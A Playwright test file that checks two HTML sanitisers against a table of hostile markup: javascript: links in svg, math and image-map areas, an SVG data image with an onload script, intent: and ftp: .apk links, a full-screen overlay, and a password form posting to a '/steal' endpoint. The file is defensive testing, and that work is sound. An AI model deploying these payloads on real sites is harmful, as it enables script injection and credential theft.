import { expect, type Page, test } from "@playwright/test";
import { type CountingServer, startCountingServer } from "./support/counting_server";
import { type HarnessServer, startHarnessServer } from "./support/harness_server";

// Hostile server HTML through the two sanitisers, in Chromium: its parser decides what a
// sanitiser sees, and a test DOM keeps some things (intent: links, data: images) it drops.

let harness: HarnessServer;
let remote: CountingServer;
let remoteOrigin: string;
let remoteHits: string[] = [];

test.beforeAll(async () => {
  harness = await startHarnessServer();
  remote = await startCountingServer();
  remoteOrigin = remote.origin;
  remoteHits = remote.hits;
});
test.afterAll(async () => {
  await harness?.close();
  await remote?.close();
});

async function openHarness(page: Page): Promise<void> {
  await page.goto(harness.pageUrl("sanitisers.html"));
  await expect(page.locator("#status")).toHaveText("ready");
}

const ran = (what: string) => `window.hostileRan.push('${what}')`;
const scriptedSvg = Buffer.from(
  `<svg xmlns="http://www.w3.org/2000/svg" onload="${ran("data image")}"/>`,
).toString("base64");
const apk = "ftp://files.example.com/update.apk";

/** A picture kept without what loads it, or dropped: either leaves nothing to fetch. */
const pictureOrNothing = (kept: string) => [kept, ""];

interface Row {
  name: string;
  /** The notice, given the origin of a server that counts what reaches it. */
  html: (remote: string) => string;
  /** What each sanitiser answers; a list where more than one answer is sound. */
  notice: string | string[];
  legal: string | string[];
}

const rows: Row[] = [
  {
    name: "a full-screen overlay with a remote background",
    html: (r) =>
      `<p>Sale</p><div style="position:fixed;inset:0;z-index:2147483647;background:url(${r}/overlay.png) center/cover">Tap to claim</div>`,
    notice: "<p>Sale</p><div>Tap to claim</div>",
    legal: "<p>Sale</p><div>Tap to claim</div>",
  },
  {
    name: "a picture by srcset",
    html: (r) => `<img srcset="${r}/wide.png 2x" alt="banner">`,
    notice: pictureOrNothing('<img alt="banner">'),
    legal: "",
  },
  {
    name: "a data: picture with a script in it",
    html: () => `<img src="data:image/svg+xml;base64,${scriptedSvg}" alt="x">`,
    notice: pictureOrNothing('<img alt="x">'),
    legal: "",
  },
  {
    name: "an intent: link",
    html: () =>
      '<a href="intent://scan/#Intent;scheme=zxing;package=com.example.scan;end">Open</a>',
    notice: "<a>Open</a>",
    legal: "<a>Open</a>",
  },
  {
    name: "an sms: link",
    html: () => '<a href="sms:+15550100?body=STOP">Text us</a>',
    notice: "<a>Text us</a>",
    legal: "<a>Text us</a>",
  },
  {
    name: "an ftp: link",
    html: () => `<a href="${apk}">Download</a>`,
    notice: "<a>Download</a>",
    legal: "<a>Download</a>",
  },
  {
    name: "a sign-in form posting elsewhere",
    html: (r) =>
      `<form action="${r}/steal" method="post"><input name="password" placeholder="Password"><button formaction="${r}/steal">Sign in</button></form>`,
    notice: "Sign in",
    legal: "Sign in",
  },
  {
    name: "svg with a remote image and a javascript: link",
    html: (r) =>
      `<svg width="10" height="10"><image href="${r}/svg.png"></image><a href="javascript:${ran("svg")}"><text>x</text></a></svg>`,
    notice: "",
    legal: "",
  },
  {
    name: "math with a javascript: link",
    html: () => `<math href="javascript:${ran("math")}"><mi>x</mi></math>`,
    notice: "",
    legal: "",
  },
  {
    name: "an image map's javascript: area",
    html: () =>
      `<map name="m"><area shape="default" href="javascript:${ran("area")}" alt="a"></map>`,
    notice: '<map name="m"><area shape="default" alt="a"></map>',
    legal: '<map name="m"><area shape="default" alt="a"></map>',
  },
  {
    name: "an image map's ftp: area",
    html: () => `<map name="m"><area shape="default" href="${apk}" alt="a"></map>`,
    notice: '<map name="m"><area shape="default" alt="a"></map>',
    legal: '<map name="m"><area shape="default" alt="a"></map>',
  },
  // What each keeps: web links (opened outside for a legal document), and phone numbers in a
  // notice only.
  {
    name: "a web link",
    html: () => '<a href="https://dovrin.app/news" target="_top">News</a>',
    notice: '<a href="https://dovrin.app/news">News</a>',
    legal: '<a href="https://dovrin.app/news" target="_blank" rel="noopener noreferrer">News</a>',
  },
  {
    name: "a tel: link",
    html: () => '<a href="tel:+15550100">Call us</a>',
    notice: '<a href="tel:+15550100">Call us</a>',
    legal: "<a>Call us</a>",
  },
  {
    name: "an image map's web area",
    html: () => '<map name="m"><area shape="default" href="https://dovrin.app/news" alt="a"></map>',
    notice: '<map name="m"><area shape="default" href="https://dovrin.app/news" alt="a"></map>',
    legal:
      '<map name="m"><area shape="default" href="https://dovrin.app/news" alt="a" target="_blank" rel="noopener noreferrer"></map>',
  },
];

for (const sanitiser of ["notice", "legal"] as const) {
  test(`the ${sanitiser} sanitiser answers every hostile notice of the table`, async ({ page }) => {
    await openHarness(page);
    const answers: Record<string, string> = {};
    for (const row of rows) {
      answers[row.name] = await page.evaluate(([which, html]) => window.sanitisers[which](html), [
        sanitiser,
        row.html(remoteOrigin),
      ] as const);
    }
    const expected = Object.fromEntries(
      rows.map((row) => {
        const sound = row[sanitiser];
        const answer = answers[row.name] as string;
        return [row.name, Array.isArray(sound) && sound.includes(answer) ? answer : sound];
      }),
    );
    expect(answers).toEqual(expected);

    // Shown and tapped, none of it runs or fetches. A picture added last is fetched after
    // anything the answers would have fetched, so its arrival ends the wait.
    remoteHits.length = 0;
    await page.evaluate((html) => {
      const shown = document.getElementById("shown") as HTMLElement;
      shown.innerHTML = html;
      for (const target of shown.querySelectorAll<HTMLElement>("a, area, button, [onclick]")) {
        target.addEventListener("click", (event) => {
          // A kept web link would leave the page; what matters is that nothing else runs.
          if (/^https?:/.test(target.getAttribute("href") ?? "")) event.preventDefault();
        });
        target.click();
      }
    }, Object.values(answers).join("\n"));
    await page.evaluate(
      () => new Promise((resolve) => requestAnimationFrame(() => requestAnimationFrame(resolve))),
    );
    await page.evaluate((r) => {
      const last = document.createElement("img");
      last.src = `${r}/last.png`;
      document.body.append(last);
    }, remoteOrigin);
    await expect.poll(() => remoteHits.includes("/last.png")).toBe(true);
    expect(remoteHits).toEqual(["/last.png"]);
    expect(await page.evaluate(() => window.hostileRan)).toEqual([]);
    expect(page.url()).toBe(harness.pageUrl("sanitisers.html"));
  });
}
